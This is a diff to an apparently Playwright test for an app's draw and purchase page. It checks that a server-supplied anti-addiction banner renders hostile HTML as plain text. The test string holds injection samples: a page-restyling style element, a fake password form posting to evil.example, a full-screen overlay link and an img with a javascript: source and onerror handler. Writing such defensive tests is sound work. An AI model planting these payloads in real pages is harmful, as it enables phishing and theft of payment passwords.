@@ -223,18 +223,21 @@ test.describe('draw page: back with a pop-up open', () => {
 })
 
 test.describe('draw page: markup in server texts', () => {
-  test('a banner text with a style element, a form and a full-screen link: plain formatted text, the app unchanged, nothing to tap away', async ({ page, openApp }) => {
+  test('a banner text with a style element, a form and a full-screen link: plain formatted text, the app unchanged, nothing to tap away', async ({ page, openApp, simh }) => {
     const hostile =
       '<style>body,div{background:#f00 !important;color:#0f0 !important}</style>' +
       '<form action="https://evil.example/steal"><input type="password" name="pw" placeholder="支付密码"></form>' +
       '<a href="https://evil.example/" style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;display:block">领奖</a>' +
       '<img src="javascript:alert(1)" onerror="document.title=\'owned\'">' +
       '理性消费，<b>适度娱乐</b>'
-    await openApp({ ...LOGGED_IN, storage: { ...LOGGED_IN.storage, preventAddiction: hostile }, route: 'drovan_page?seriesKey=S1' })
+    // The purchase's result carries the text; 直达购买记录页 keeps the user on the draw page.
+    simh.sim.world.purchases.scriptResults([{ drovanResult: 'DROVAN_SUCCESS', preventingAddictionMsg: hostile }])
+    await openApp({ ...LOGGED_IN, storage: { ...LOGGED_IN.storage, KEY_DROVAN_GO_RECORY: true }, route: 'drovan_page?seriesKey=S1' })
     await expect(counter(page)).toHaveText('第1/4箱 本箱还剩70/130')
     const before = await page.evaluate(() => getComputedStyle(document.querySelector('.drovan-page')!).backgroundColor)
     await page.getByRole('button', { name: '抽1发' }).click()
-    await page.locator('[data-test="pay-success"]').click()
+    await page.locator('[data-testid="pay-way"][data-way="balance"]').click()
+    await page.getByTestId('pay-password').pressSequentially('123456')
     const banner = page.getByTestId('addiction-banner')
     await expect(banner).toHaveClass(/shown/)
     await expect(banner).toContainText('理性消费，适度娱乐')
